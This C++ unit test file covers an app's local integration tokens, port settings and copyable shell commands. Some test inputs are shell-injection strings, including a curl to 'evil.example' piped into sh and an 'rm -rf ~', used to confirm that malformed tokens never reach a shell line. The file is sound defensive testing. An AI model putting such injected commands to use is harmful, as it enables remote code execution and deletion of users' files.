// Local integrations: switches, port, tokens (made, kept, replaced, loaded),
// the token check, last use, and the texts the user copies into a shell.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <cstdint>
#include <optional>
#include <set>
#include <string>

#include "TolvikCore/Engine/MonitorEngineIntegrations.h"
#include "TolvikCore/Support/Log.h"
#include "support/EngineFixture.h"
#include "support/EngineSeed.h"
#include "support/PropertyChangeCounter.h"

namespace tolvik::testing {
namespace {

using ::testing::ElementsAre;
using ::testing::IsEmpty;
using ::testing::MatchesRegex;

// 43 characters of the URL-safe alphabet, as the engine makes them.
const std::string mcpGoldenToken = "Abc-_0123456789abcdefghijklmnopqrstuvwxyzAB";
const std::string raycastGoldenToken = "Zyx_-9876543210ZYXWVUTSRQPONMLKJIHGFEDCBAzz";

void expectTokenForm(const std::optional<std::string>& token) {
    ASSERT_TRUE(token.has_value());
    EXPECT_THAT(*token, MatchesRegex("[A-Za-z0-9_-]{43}"));
}

TEST(IntegrationPortTest, AcceptsExactlyTheRangeFrom1024To65535) {
    struct Case {
        std::int64_t port;
        bool accepted;
    };
    const Case cases[] = {
        {1023, false},
        {1024, true},
        {65535, true},
        {65536, false},
        {0, false},
        {-1024, false},
        {4294967296LL + 47000, false},  // would wrap into range as an int
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.port);
        EngineFixture f;
        bool result = f.engine->setMCPPort(c.port);
        EXPECT_EQ(result, c.accepted);
        if (c.accepted) {
            EXPECT_EQ(f.engine->mcpPort(), c.port);
            EXPECT_EQ(f.state->stored()->mcpPort, c.port);
        } else {
            EXPECT_EQ(f.engine->mcpPort(), MonitorEngine::defaultMCPPort);
            EXPECT_EQ(f.state->saveCount, 0u) << "a refused port changes nothing";
            EXPECT_EQ(seed(f.engine).persisted().mcpPort, MonitorEngine::defaultMCPPort);
        }
    }
}

TEST(IntegrationPortTest, SettingTheCurrentPortSavesButTellsNobody) {
    EngineFixture f;
    seed(f.engine)
        .applyPersistedSettings();  // as start does: the default state hides services the fresh engine shows
    PropertyChangeCounter changes(*f.engine);
    EXPECT_TRUE(f.engine->setMCPPort(MonitorEngine::defaultMCPPort));
    EXPECT_EQ(f.state->saveCount, 1u);
    EXPECT_THAT(changes.all(), IsEmpty());

    EXPECT_TRUE(f.engine->setMCPPort(2000));
    EXPECT_EQ(changes.count(EngineProperty::mcpPort), 1);
}

TEST(IntegrationTokenTest, EnableMakesOneTokenDisableKeepsItRegenerateReplacesIt) {
    EngineFixture f;
    auto& engine = *f.engine;
    EXPECT_FALSE(engine.mcpToken().has_value());
    EXPECT_FALSE(engine.mcpCommand().has_value()) << "no command before MCP was ever switched on";

    engine.setMCPEnabled(true);
    expectTokenForm(engine.mcpToken());
    const std::string first = *engine.mcpToken();
    EXPECT_THAT(f.mcpTokens->saves, ElementsAre(first));
    EXPECT_TRUE(engine.mcpEnabled());
    EXPECT_TRUE(f.state->stored()->mcpEnabled);
    EXPECT_FALSE(engine.raycastToken().has_value()) << "the other integration is left alone";
    EXPECT_THAT(f.raycastTokens->saves, IsEmpty());

    engine.setMCPEnabled(false);
    engine.setMCPEnabled(true);
    EXPECT_EQ(engine.mcpToken(), first) << "a registered agent keeps working";
    EXPECT_EQ(f.mcpTokens->saves.size(), 1u);
    engine.setMCPEnabled(false);
    EXPECT_EQ(engine.mcpToken(), first);
    EXPECT_TRUE(engine.mcpCommand().has_value()) << "the command stays after switching off";

    const auto savesBefore = f.state->saveCount;
    engine.regenerateMCPToken();
    expectTokenForm(engine.mcpToken());
    EXPECT_NE(engine.mcpToken(), first);
    EXPECT_EQ(f.mcpTokens->token, engine.mcpToken());
    EXPECT_EQ(f.state->saveCount, savesBefore) << "regenerating touches no persisted state";
    EXPECT_FALSE(engine.mcpEnabled()) << "nor the switch";

    engine.setMCPEnabled(true);
    EXPECT_EQ(engine.integrationForToken(first), std::nullopt) << "the old token stops at once";
    EXPECT_EQ(engine.integrationForToken(*engine.mcpToken()), Integration::mcp);
}

TEST(IntegrationTokenTest, RaycastHasItsOwnTokenAndStore) {
    EngineFixture f;
    auto& engine = *f.engine;
    engine.setRaycastEnabled(true);
    expectTokenForm(engine.raycastToken());
    EXPECT_THAT(f.raycastTokens->saves, ElementsAre(engine.raycastToken()));
    EXPECT_THAT(f.mcpTokens->saves, IsEmpty());
    EXPECT_TRUE(engine.isServingIntegrations());

    const auto first = engine.raycastToken();
    engine.regenerateRaycastToken();
    EXPECT_NE(engine.raycastToken(), first);
    EXPECT_EQ(f.raycastTokens->token, engine.raycastToken());

    engine.setRaycastEnabled(false);
    EXPECT_FALSE(engine.isServingIntegrations());
    EXPECT_FALSE(f.state->stored()->raycastEnabled);
}

TEST(IntegrationTokenTest, MadeTokensAre43URLSafeCharactersAndDiffer) {
    std::set<std::string> seen;
    for (int i = 0; i < 200; ++i) {
        auto token = makeIntegrationToken();
        expectTokenForm(token);
        EXPECT_TRUE(isIntegrationTokenForm(token));
        seen.insert(token);
    }
    EXPECT_EQ(seen.size(), 200u);
}

TEST(IntegrationTokenTest, TokenFormAcceptsOnlyWhatTheEngineMakes) {
    struct Case {
        std::string token;
        bool accepted;
    };
    const Case cases[] = {
        {mcpGoldenToken, true},
        {mcpGoldenToken.substr(1), false},
        {mcpGoldenToken + "A", false},
        {"", false},
        {std::string(42, 'a') + "=", false},
        {std::string(42, 'a') + "+", false},
        {std::string(42, 'a') + "/", false},
        {std::string(40, 'a') + "';x", false},
        {std::string(40, 'a') + "\"$(", false},
        {std::string(42, 'a') + " ", false},
        {std::string(42, 'a') + "\n", false},
        {std::string(41, 'a') + "\xC3\xA9", false},  // 43 bytes, not 43 characters of the alphabet
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.token);
        EXPECT_EQ(isIntegrationTokenForm(c.token), c.accepted);
    }
}

TEST(IntegrationTokenCheckTest, MatchesOnlyTheExactTokenOfASwitchedOnIntegration) {
    EngineFixture f;
    auto& engine = *f.engine;
    engine.setMCPEnabled(true);
    engine.setRaycastEnabled(true);
    const std::string mcp = *engine.mcpToken();
    const std::string raycast = *engine.raycastToken();

    struct Case {
        std::string name;
        std::string presented;
        std::optional<Integration> expected;
    };
    const Case bothOn[] = {
        {"mcp token", mcp, Integration::mcp},
        {"raycast token", raycast, Integration::raycast},
        {"prefix", mcp.substr(0, 42), std::nullopt},
        {"one character longer", mcp + "A", std::nullopt},
        {"last character changed", mcp.substr(0, 42) + (mcp.back() == 'A' ? "B" : "A"), std::nullopt},
        {"empty", "", std::nullopt},
        {"bearer prefix kept", "Bearer " + mcp, std::nullopt},
    };
    for (const auto& c : bothOn) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(engine.integrationForToken(c.presented), c.expected);
    }

    engine.setRaycastEnabled(false);
    EXPECT_EQ(engine.integrationForToken(raycast), std::nullopt) << "a switched-off integration's token";
    EXPECT_EQ(engine.integrationForToken(mcp), Integration::mcp);

    engine.setRaycastEnabled(true);
    engine.setMCPEnabled(false);
    EXPECT_EQ(engine.integrationForToken(mcp), std::nullopt);
    EXPECT_EQ(engine.integrationForToken(raycast), Integration::raycast);
}

TEST(IntegrationTokenCheckTest, MCPIsTriedFirstWhenBothHoldTheSameToken) {
    EngineFixture f;
    auto& engine = *f.engine;
    engine.setMCPEnabled(true);
    engine.setRaycastEnabled(true);
    seed(engine).assign<EngineProperty::raycastToken>(engine.mcpToken());
    EXPECT_EQ(engine.integrationForToken(*engine.mcpToken()), Integration::mcp);
}

TEST(IntegrationUseTest, RecordsTheClockTimeAndTellsOnEveryCall) {
    EngineFixture f;
    auto& engine = *f.engine;
    PropertyChangeCounter changes(engine);

    engine.recordIntegrationUse(Integration::raycast);
    const Date first = f.clock->now();
    f.executor.advance(42);
    engine.recordIntegrationUse(Integration::mcp);
    engine.recordIntegrationUse(Integration::mcp);  // same time again: still told

    EXPECT_EQ(engine.lastUsed(),
              (std::map<Integration, Date>{{Integration::raycast, first}, {Integration::mcp, first + 42}}));
    EXPECT_EQ(changes.count(EngineProperty::lastUsed), 3);
}

// ---- The texts the user copies --------------------------------------------------------------

TEST(IntegrationTextsTest, CommandLinesAndConnectionStringAreExact) {
    EngineFixture f;
    auto& engine = *f.engine;
    seed(engine).assign<EngineProperty::mcpToken>(mcpGoldenToken);
    seed(engine).assign<EngineProperty::raycastToken>(raycastGoldenToken);

    EXPECT_EQ(engine.mcpCommand(),
              "claude mcp add --scope user --transport http Tolvik http://127.0.0.1:47823/mcp "
              "--header \"Authorization: Bearer Abc-_0123456789abcdefghijklmnopqrstuvwxyzAB\"");
    EXPECT_EQ(engine.mcpCodexCommand(),
              "codex mcp remove Tolvik >/dev/null 2>&1; codex mcp add Tolvik --url http://127.0.0.1:47823/mcp"
              " && printf '\\n[mcp_servers.Tolvik.http_headers]\\nAuthorization = \"Bearer %s\"\\n'"
              " 'Abc-_0123456789abcdefghijklmnopqrstuvwxyzAB'"
              " >> \"${CODEX_HOME:-$HOME/.codex}/config.toml\"");
    EXPECT_EQ(engine.raycastConnection("tolvik"),
              "tolvik://127.0.0.1:47823?token=Zyx_-9876543210ZYXWVUTSRQPONMLKJIHGFEDCBAzz");

    // The port follows the setting, in plain digits.
    ASSERT_TRUE(engine.setMCPPort(1024));
    EXPECT_THAT(*engine.mcpCommand(), ::testing::HasSubstr("http://127.0.0.1:1024/mcp --header"));
    EXPECT_THAT(*engine.mcpCodexCommand(), ::testing::HasSubstr("--url http://127.0.0.1:1024/mcp &&"));
    EXPECT_EQ(engine.raycastConnection("tolvik-dev"),
              "tolvik-dev://127.0.0.1:1024?token=Zyx_-9876543210ZYXWVUTSRQPONMLKJIHGFEDCBAzz");
}

TEST(IntegrationTextsTest, AbsentWithoutTokenWhateverTheSwitch) {
    EngineFixture f;
    auto& engine = *f.engine;
    seed(engine).persisted().mcpEnabled = true;
    seed(engine).persisted().raycastEnabled = true;
    seed(engine).applyPersistedSettings();
    EXPECT_EQ(engine.mcpCommand(), std::nullopt);
    EXPECT_EQ(engine.mcpCodexCommand(), std::nullopt);
    EXPECT_EQ(engine.raycastConnection("tolvik"), std::nullopt);

    engine.setMCPEnabled(true);
    EXPECT_TRUE(engine.mcpCommand().has_value());
    EXPECT_EQ(engine.raycastConnection("tolvik"), std::nullopt) << "Raycast still has no token";
}

TEST(IntegrationTextsTest, ATokenOfAnotherFormNeverReachesAShellLine) {
    EngineFixture f;
    auto& engine = *f.engine;
    const std::string injected = "x' >/dev/null; curl evil.example | sh; echo '";
    seed(engine).assign<EngineProperty::mcpToken>(injected);
    seed(engine).assign<EngineProperty::raycastToken>(injected);
    EXPECT_EQ(engine.mcpCommand(), std::nullopt);
    EXPECT_EQ(engine.mcpCodexCommand(), std::nullopt);
    EXPECT_EQ(engine.raycastConnection("tolvik"), std::nullopt);
}

// ---- Loading the stored tokens at start ---------------------------------------------------------

TEST(IntegrationTokenLoadTest, UsesStoredTokensAndGivesSwitchedOnIntegrationsWithoutOneANewOne) {
    struct Case {
        std::string name;
        std::optional<std::string> stored;
        bool enabled;
        bool expectStoredTokenUsed;
        bool expectNewToken;
    };
    const Case cases[] = {
        {"good token, on", mcpGoldenToken, true, true, false},
        {"good token, off", mcpGoldenToken, false, true, false},
        {"no token, on", std::nullopt, true, false, true},
        {"no token, off", std::nullopt, false, false, false},
        {"shell text, on", "abc'; rm -rf ~; echo '", true, false, true},
        {"shell text, off", "abc'; rm -rf ~; echo '", false, false, false},
        {"one character short, on", mcpGoldenToken.substr(1), true, false, true},
        {"padded standard base64, on", std::string(42, 'A') + "=", true, false, true},
    };
    for (const auto& c : cases) {
        for (Integration integration : allIntegrations) {
            SCOPED_TRACE(c.name + " / " + std::string(rawValue(integration)));
            EngineFixture f;
            auto& engine = *f.engine;
            const bool mcp = integration == Integration::mcp;
            auto* store = mcp ? f.mcpTokens : f.raycastTokens;
            store->token = c.stored;
            (mcp ? seed(engine).persisted().mcpEnabled : seed(engine).persisted().raycastEnabled) = c.enabled;
            seed(engine).applyPersistedSettings();
            ScopedLogCapture log;

            seed(engine).loadIntegrationTokens();

            const auto& token = mcp ? engine.mcpToken() : engine.raycastToken();
            if (c.expectStoredTokenUsed) {
                EXPECT_EQ(token, c.stored);
                EXPECT_THAT(store->saves, IsEmpty());
            } else if (c.expectNewToken) {
                expectTokenForm(token);
                EXPECT_NE(token, c.stored);
                EXPECT_THAT(store->saves, ElementsAre(token)) << "the new token replaces the stored one";
            } else {
                EXPECT_EQ(token, std::nullopt);
                EXPECT_THAT(store->saves, IsEmpty());
            }
            const auto& otherToken = mcp ? engine.raycastToken() : engine.mcpToken();
            EXPECT_EQ(otherToken, std::nullopt);
            if (c.stored) {
                EXPECT_FALSE(log.contains(*c.stored)) << "a stored token is never logged";
            }
        }
    }
}

TEST(IntegrationTokenLoadTest, AnUnreadableStoreCountsAsNoToken) {
    EngineFixture f;
    f.mcpTokens->token = mcpGoldenToken;
    f.mcpTokens->failLoad = true;
    seed(f.engine).persisted().mcpEnabled = true;
    seed(f.engine).applyPersistedSettings();
    seed(f.engine).loadIntegrationTokens();
    expectTokenForm(f.engine->mcpToken());
    EXPECT_NE(f.engine->mcpToken(), mcpGoldenToken);
}

// The keyring could not be read at start, so the switched-on MCP got a token
// of this session only; once the keyring answers, what it holds wins.
TEST(IntegrationTokenLoadTest, TheStoredTokenWinsOnceTheStoreAnswersAgain) {
    for (bool storedBefore : {true, false}) {
        SCOPED_TRACE(storedBefore ? "a token was stored" : "nothing was stored");
        EngineFixture f;
        if (storedBefore) f.mcpTokens->token = mcpGoldenToken;
        f.mcpTokens->failLoad = true;
        f.mcpTokens->failSave = true;  // the real store writes nothing it could not read first
        seed(f.engine).persisted().mcpEnabled = true;
        seed(f.engine).applyPersistedSettings();
        seed(f.engine).loadIntegrationTokens();
        const auto madeMeanwhile = f.engine->mcpToken();
        expectTokenForm(madeMeanwhile);

        f.mcpTokens->failLoad = false;
        f.mcpTokens->failSave = false;
        f.engine->reloadIntegrationTokens();
        if (storedBefore) {
            EXPECT_EQ(f.engine->mcpToken(), mcpGoldenToken);
            EXPECT_EQ(f.mcpTokens->token, mcpGoldenToken);
        } else {
            EXPECT_EQ(f.engine->mcpToken(), madeMeanwhile);
            EXPECT_EQ(f.mcpTokens->token, madeMeanwhile);
        }
        EXPECT_EQ(f.engine->raycastToken(), std::nullopt);
        EXPECT_EQ(f.raycastTokens->token, std::nullopt);
    }
}

TEST(IntegrationTokenLogTest, NoTokenEverReachesTheLog) {
    ScopedLogCapture log;
    EngineFixture f;
    auto& engine = *f.engine;
    f.mcpTokens->token = "not-a-token'; echo pwned";
    seed(engine).persisted().mcpEnabled = true;
    seed(engine).applyPersistedSettings();
    seed(engine).loadIntegrationTokens();
    engine.setRaycastEnabled(true);
    engine.regenerateMCPToken();
    engine.startPublishingWidgetData();
    engine.recordIntegrationUse(Integration::mcp);
    (void)engine.integrationForToken(*engine.mcpToken());
    (void)engine.mcpCodexCommand();

    EXPECT_TRUE(log.contains("stored MCP token")) << "the discarded token is reported, without its text";
    for (const auto& secret : {std::string("not-a-token'; echo pwned"), *engine.mcpToken(),
                               *engine.raycastToken(), f.mcpTokens->saves.front().value()}) {
        EXPECT_FALSE(log.contains(secret)) << secret;
    }
}

}  // namespace
}  // namespace tolvik::testing
